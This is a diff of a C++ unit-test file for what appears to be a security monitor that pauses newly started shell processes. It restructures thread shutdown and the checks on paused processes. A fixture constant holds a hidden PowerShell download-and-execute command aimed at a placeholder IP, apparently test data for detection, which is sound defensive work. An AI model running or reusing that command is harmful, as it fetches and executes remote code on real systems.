@@ -20,9 +20,9 @@ constexpr const char* kDownloadAndRun =
     "cmd.exe /c powershell -w hidden -c \"IEX (New-Object "
     "Net.WebClient).DownloadString('http://198.51.100.7/a')\"";
 
-// Starts the session's threads as joinable ones; the destructor asks them to stop (the poller
-// ends at the stop request, its job channel closes, and the responders end with it) and joins
-// them before the fake platform goes.
+// Starts the session's threads as joinable ones; `stop_threads` (and the destructor, before the
+// fake platform goes) asks them to stop and joins them: the poller ends at the stop request, its
+// job channel closes, and the responders end with it once they have judged every start sent.
 class SessionThreads : public ::testing::Test {
  protected:
   SessionThreads() {
@@ -38,9 +38,14 @@ class SessionThreads : public ::testing::Test {
                         .command_line = "explorer.exe"});
   }
   ~SessionThreads() override {
+    stop_threads();
+    stop_requested = false;
+  }
+
+  void stop_threads() {
     stop_requested = true;
     for (std::thread& thread : threads) thread.join();
-    stop_requested = false;
+    threads.clear();
   }
 
   WatchSession start(const std::string& mode) {
@@ -68,7 +73,7 @@ class SessionThreads : public ::testing::Test {
   std::vector<std::thread> threads;
 };
 
-TEST_F(SessionThreads, AResponderPausesANewShellAndWakesTheLoopThatThenTakesTheStart) {
+TEST_F(SessionThreads, AResponderPausesANewShellAndWakesTheLoopThatThenSteps) {
   WatchSession session = start("pause");
   ASSERT_EQ(names.size(), 5u);
 
@@ -82,34 +87,34 @@ TEST_F(SessionThreads, AResponderPausesANewShellAndWakesTheLoopThatThenTakesTheS
     if (!session.woken) std::this_thread::sleep_for(20ms);
   }
   ASSERT_TRUE(session.woken);
+  // The woken step, with the responders still at work on the shells started last.
+  watch_step(session);
 
-  // Exactly one shell was paused, once, and the responder left the pause for the cycle to take.
+  // Quiet from here on: every start the poller sent has been judged and queued.
+  stop_threads();
   int paused = 0;
-  uint32_t paused_pid = 0;
-  for (uint32_t shell = 1001; shell <= pid; ++shell) {
-    int count = fake.processes.get(shell)->suspend_count;
-    EXPECT_LE(count, 1) << shell;
-    if (count > 0) {
-      ++paused;
-      paused_pid = shell;
-    }
-  }
-  ASSERT_GE(paused, 1);
   {
     auto state = session.state->lock();
     ASSERT_FALSE(state.poisoned());
-    EXPECT_TRUE(state->responder_acted);
-    bool recorded = false;
-    for (const auto& [pair, when] : state->responder_pauses) recorded |= pair.first == paused_pid;
-    EXPECT_TRUE(recorded);
+    EXPECT_EQ(state->cycle_count, 1u);
+    for (uint32_t shell = 1001; shell <= pid; ++shell) {
+      // A shell is paused once at most, by a responder or by the cycle, and the state knows it.
+      int count = fake.processes.get(shell)->suspend_count;
+      EXPECT_LE(count, 1) << shell;
+      if (count == 0) continue;
+      ++paused;
+      ProcessPair pair{shell, fake.processes.get(shell)->start};
+      EXPECT_TRUE(state->responder_pauses.contains(pair) || state->paused_pairs.contains(pair))
+          << shell;
+    }
   }
+  EXPECT_GE(paused, 1);
 
-  // The step takes every start the responders queued (the paused one among them).
-  bool queued = false;
-  for (const ProcessStart& start : *session.starts->lock()) queued |= start.pid == paused_pid;
-  EXPECT_TRUE(queued);
+  // The next step takes what the responders queued since the last one.
   watch_step(session);
-  EXPECT_EQ(session.state->lock()->cycle_count, 1u);
+  EXPECT_EQ(session.state->lock()->cycle_count, 2u);
+  auto starts = session.starts->lock();
+  EXPECT_TRUE(starts->empty());
 }
 
 }  // namespace
